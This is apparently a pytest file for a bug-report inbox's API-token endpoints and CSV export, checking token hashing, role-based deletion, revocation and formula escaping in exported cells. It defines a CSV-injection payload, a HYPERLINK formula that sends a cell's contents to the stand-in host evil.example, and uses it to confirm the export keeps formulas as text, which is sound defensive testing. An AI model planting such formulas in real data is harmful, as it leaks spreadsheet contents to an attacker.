"""The token API and the CSV export, on SQLite and PostgreSQL: tokens made and
revoked in the pages (headless Chromium), kept as hashes only; reports listed,
read and deleted with a token as its account's role allows; the filtered list
as CSV with formulas kept as text."""
import csv
import io
import json

import pytest
from selenium.webdriver.common.by import By

from browser import chromium
from inbox.export import cell
from test_workbench import wait_grouped
from workbench import PASSWORD, api, call, press, session_of, upload


@pytest.fixture(scope="module")
def driver():
    driver = chromium()
    yield driver
    driver.quit()


def make_token(driver, inbox, name):
    driver.get(inbox.pages + "/tokens")
    driver.find_element(By.ID, "token-name").send_keys(name)
    press(driver, "#make-token")
    return driver.find_element(By.ID, "new-token").text


HOSTILE = '=HYPERLINK("http://evil.example/?"&A1,"Click")'


def test_reports_through_the_api_with_tokens_made_and_revoked_in_the_pages(make_inbox, driver):
    inbox = make_inbox()
    inbox.add_account("lead", PASSWORD)
    result = inbox.command("add-account", "val", "--password-stdin", "--role", "viewer", stdin=PASSWORD + "\n")
    assert result.returncode == 0, result.stderr
    upload(inbox, description="It froze")
    upload(inbox, description=HOSTILE, name="@Eve", version="5.4.3.211")
    upload(inbox, description="-2+3", name="Bob")

    session_of(driver, inbox, "lead")
    lead = make_token(driver, inbox, "<i>script</i>")
    driver.get(inbox.pages + "/tokens")
    assert driver.find_elements(By.ID, "new-token") == []  # shown once
    assert driver.find_element(By.CSS_SELECTOR, "#tokens td.name").text == "<i>script</i>"
    session_of(driver, inbox, "val")
    val = make_token(driver, inbox, "reader")
    engine = inbox.engine()
    with engine.connect() as conn:
        stored = repr(conn.exec_driver_sql("SELECT * FROM api_tokens").all())
    engine.dispose()
    assert lead not in stored and val not in stored

    for token in (None, "wrong", lead + "x"):
        status, answer = api(inbox, "GET", "/api/v1/reports", token)
        assert (status, answer) == (401, {"error": "a valid API token is required"})
    cookie = session_of(driver, inbox, "lead")
    assert call(inbox, "GET", "/api/v1/reports", cookie=cookie)[0] == 401  # a session is no token

    status, answer = api(inbox, "GET", "/api/v1/reports", val)
    assert status == 200 and [r["id"] for r in answer["reports"]] == [3, 2, 1] and answer["next"] is None
    status, answer = api(inbox, "GET", "/api/v1/reports?version=5.4.3.211&per_page=1", val)
    assert [r["description"] for r in answer["reports"]] == [HOSTILE]
    status, answer = api(inbox, "GET", "/api/v1/reports?per_page=2", val)
    assert [r["id"] for r in answer["reports"]] == [3, 2] and answer["next"] == 2
    upload(inbox, description="It froze again")  # arrives meanwhile: the next page does not shift
    wait_grouped(inbox, 4)  # and its text is indexed
    status, answer = api(inbox, "GET", "/api/v1/reports?per_page=2&after=2", val)
    assert [r["id"] for r in answer["reports"]] == [1] and answer["next"] is None
    status, answer = api(inbox, "GET", "/api/v1/reports?search=froze&sort=oldest", val)
    assert [r["id"] for r in answer["reports"]] == [1, 4]  # full text, in the order asked
    assert {r["status"] for r in answer["reports"]} == {"new"}
    for query, told in [("sort=upward", "unknown sort"), ("status=done", "unknown status"),
                        ("after=x", "bad cursor"), ("after=" + "9" * 40, "bad cursor"),
                        ("since=yesterday", "since must be a day")]:
        status, answer = api(inbox, "GET", "/api/v1/reports?" + query, val)
        assert status == 400 and answer["error"].startswith(told), query
    status, headers, data = call(inbox, "PUT", "/api/v1/reports", token=val)
    assert (status, json.loads(data)) == (405, {"error": "method not allowed"}) and "GET" in headers["Allow"]
    assert call(inbox, "GET", "/api/v1/nothing", token=val)[0::2] == (404, b'{"error":"not found"}')
    status, report = api(inbox, "GET", "/api/v1/reports/1", val)
    assert status == 200 and report["user_block"]["Email"] == "ann@example.com"
    assert report["received_at"].endswith("Z") and 'user="Ann"' in report["header_line"]
    assert api(inbox, "GET", "/api/v1/reports/99", val) == (404, {"error": "not found"})
    assert api(inbox, "GET", "/api/v1/reports/x", val)[0] == 404

    assert api(inbox, "DELETE", "/api/v1/reports/1", val) == (403, {"error": "this needs a manager's token"})
    assert api(inbox, "DELETE", "/api/v1/reports/1", lead) == (204, None)
    assert api(inbox, "GET", "/api/v1/reports/1", lead)[0] == 404
    assert api(inbox, "DELETE", "/api/v1/reports/1", lead)[0] == 404

    session_of(driver, inbox, "lead")
    driver.get(inbox.pages + "/tokens")
    press(driver, "#tokens button.revoke")
    assert driver.find_element(By.ID, "done").text == "Token revoked."
    assert api(inbox, "GET", "/api/v1/reports", lead)[0] == 401
    driver.get(inbox.pages + "/accounts")
    press(driver, "#accounts tr[data-name='val'] button.disable")
    assert api(inbox, "GET", "/api/v1/reports", val)[0] == 401  # the account's tokens stop with it


def rows_of(data):
    return list(csv.reader(io.StringIO(data.decode("utf-8"), newline="")))


def test_the_filtered_list_as_csv_keeps_formulas_as_text(make_inbox, driver):
    inbox = make_inbox()
    inbox.add_account("lead", PASSWORD)
    upload(inbox, description="It froze")
    upload(inbox, description=HOSTILE, name="@Eve", version="5.4.3.211")
    upload(inbox, description="+1 crash; -2 later", name="Bob", version="5.4.3.211")
    cookie = session_of(driver, inbox, "lead")
    driver.get(inbox.pages + "/?version=5.4.3.211")
    link = driver.find_element(By.ID, "export").get_attribute("href")
    assert link == inbox.pages + "/export.csv?version=5.4.3.211"

    status, headers, data = call(inbox, "GET", "/export.csv?version=5.4.3.211", cookie=cookie)
    assert status == 200 and headers["Content-Type"].startswith("text/csv")
    assert headers["Content-Disposition"] == 'attachment; filename="reports.csv"'
    rows = rows_of(data)
    assert rows[0][:6] == ["id", "received_at", "user_name", "version", "winver", "description"]
    assert [(r[0], r[2], r[5]) for r in rows[1:]] == [("3", "Bob", "'+1 crash; -2 later"),
                                                      ("2", "'@Eve", "'" + HOSTILE)]
    assert call(inbox, "GET", "/export.csv")[0] == 303  # the login first

    token = make_token(driver, inbox, "export")
    status, _, data = call(inbox, "GET", "/api/v1/reports.csv?user=%40Eve", token=token)
    assert status == 200 and [r[0] for r in rows_of(data)[1:]] == ["2"]


@pytest.mark.parametrize("value, written", [
    ("=1+2", "'=1+2"), ("+1", "'+1"), ("-x", "'-x"), ("@SUM(A1)", "'@SUM(A1)"), ("\tx", "'\tx"), ("\rx", "'\rx"),
    ("plain = text", "plain = text"), ("", ""), (None, ""), (42, "42"), ("1-2", "1-2"),
])
def test_cells_that_would_be_formulas_become_text(value, written):
    assert cell(value) == written
